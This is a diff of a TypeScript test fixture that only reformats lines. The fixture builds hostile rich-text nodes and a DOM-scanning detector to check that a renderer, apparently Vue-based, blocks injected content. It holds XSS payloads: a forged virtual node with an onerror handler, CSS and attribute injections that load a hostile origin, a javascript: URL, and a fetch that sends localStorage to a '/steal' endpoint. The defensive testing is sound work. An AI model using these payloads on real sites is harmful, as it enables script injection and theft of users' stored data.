@@ -16,7 +16,15 @@ const LEAK = `fetch('${HOSTILE_ORIGIN}/steal?'+encodeURIComponent(localStorage.g
 
 /** A plain object shaped like a rendered node: rendering it as such would build an element the document chose. */
 function forgedNode(): Record<string, unknown> {
-  return { __v_isVNode: true, __v_skip: true, type: 'img', props: { src: 'x', onerror: RUN, class: HOSTILE_CLASS }, children: null, shapeFlag: 1, patchFlag: 0 }
+  return {
+    __v_isVNode: true,
+    __v_skip: true,
+    type: 'img',
+    props: { src: 'x', onerror: RUN, class: HOSTILE_CLASS },
+    children: null,
+    shapeFlag: 1,
+    patchFlag: 0,
+  }
 }
 
 /** HTML that must never run or reach outside, wherever it is rendered. */
@@ -101,13 +109,25 @@ export function hostileDocument(): DocumentNodeLike[] {
   }
   // Every element kind with every hostile field on the node itself.
   for (const type of ['paragraph', 'heading', 'blockquote', 'layout', 'divider', 'ordered-list', 'unordered-list', 'link', 'relationship', 'code']) {
-    nodes.push({ ...fields, type, textAlign: `center;background:url(${HOSTILE_ORIGIN}/a.png)`, level: `1 onclick=${RUN}`, layout: [`1fr;background:url(${HOSTILE_ORIGIN}/l.png)`], children: [text('متن')] })
+    nodes.push({
+      ...fields,
+      type,
+      textAlign: `center;background:url(${HOSTILE_ORIGIN}/a.png)`,
+      level: `1 onclick=${RUN}`,
+      layout: [`1fr;background:url(${HOSTILE_ORIGIN}/l.png)`],
+      children: [text('متن')],
+    })
   }
   for (const href of hostileHrefs) nodes.push({ type: 'paragraph', children: [{ type: 'link', href, children: [text('پیوند')] }] })
   nodes.push({
     type: 'paragraph',
     children: [
-      { type: 'relationship', relationship: 'image', data: { id: '1', label: 'x', data: { image: { url: `javascript:${RUN}` }, altText: hostileHtml[0] } }, children: [text('')] },
+      {
+        type: 'relationship',
+        relationship: 'image',
+        data: { id: '1', label: 'x', data: { image: { url: `javascript:${RUN}` }, altText: hostileHtml[0] } },
+        children: [text('')],
+      },
       { type: 'relationship', relationship: 'post', data: { id: hostileHtml[0], label: { toString: RUN } }, children: [text('')] },
     ],
   })
@@ -127,7 +147,23 @@ export interface HostileTraceOptions {
  * Self-contained, so it can run inside a page as it stands.
  */
 export function findHostileTraces(root: Element, options: HostileTraceOptions): string[] {
-  const allowed = new Set(['class', 'style', 'href', 'rel', 'src', 'alt', 'type', 'sandbox', 'referrerpolicy', 'width', 'height', 'title', 'loading', 'frameborder', 'data-testid'])
+  const allowed = new Set([
+    'class',
+    'style',
+    'href',
+    'rel',
+    'src',
+    'alt',
+    'type',
+    'sandbox',
+    'referrerpolicy',
+    'width',
+    'height',
+    'title',
+    'loading',
+    'frameborder',
+    'data-testid',
+  ])
   const safeStyle = /^(display: grid;|text-align: [a-z]+;|grid-template-columns:( [\d.]+fr)+;)$/
   const traces: string[] = []
   const win = root.ownerDocument.defaultView as unknown as Record<string, unknown> | null
@@ -141,7 +177,14 @@ export function findHostileTraces(root: Element, options: HostileTraceOptions): 
       if (name.startsWith('data-v-') && value === '') continue
       if (!allowed.has(name)) traces.push(where)
       else if (value.includes(options.origin) || value.includes(options.marker) || value.includes(options.className)) traces.push(where)
-      else if (name === 'style' && !value.split(/(?<=;)\s*/).filter(Boolean).every((rule) => safeStyle.test(rule.trim()))) traces.push(where)
+      else if (
+        name === 'style' &&
+        !value
+          .split(/(?<=;)\s*/)
+          .filter(Boolean)
+          .every((rule) => safeStyle.test(rule.trim()))
+      )
+        traces.push(where)
       else if ((name === 'href' || name === 'src') && !/^(https?:\/\/|\/)/i.test(value)) traces.push(where)
     }
   }
